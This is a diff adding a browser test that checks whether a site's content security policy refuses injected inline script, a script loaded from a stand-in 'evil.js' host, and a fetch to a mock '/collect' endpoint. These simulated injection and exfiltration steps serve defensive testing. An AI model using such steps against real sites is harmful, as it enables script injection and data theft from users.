@@ -56,3 +56,26 @@ pathTest('the terms page is the web site’s own page', {}, async (page) => {
   await page.goto(`${ORIGIN}/terms`);
   await page.getByRole('heading', { name: 'Terms and Privacy Policy' }).waitFor();
 });
+
+pathTest('the page refuses script that was not served as a file of its own origin', { location: 'granted', provokesPolicy: true }, async (page) => {
+  await page.getByText(landing).waitFor();
+  const ran = await page.evaluate(async () => {
+    const flags = window as unknown as Record<string, unknown>;
+    const inline = document.createElement('script');
+    inline.textContent = 'window.__injected = true';
+    document.body.appendChild(inline);
+    const outside = document.createElement('script');
+    outside.src = 'http://localhost:9/evil.js';
+    const outsideDone = new Promise((resolve) => {
+      outside.onerror = () => resolve('refused');
+      outside.onload = () => resolve('loaded');
+    });
+    document.body.appendChild(outside);
+    const leak = await fetch('http://localhost:9/collect').then(
+      () => 'sent',
+      () => 'refused',
+    );
+    return { inline: flags.__injected === true, outside: await outsideDone, leak };
+  });
+  assert.deepEqual(ran, { inline: false, outside: 'refused', leak: 'refused' });
+});
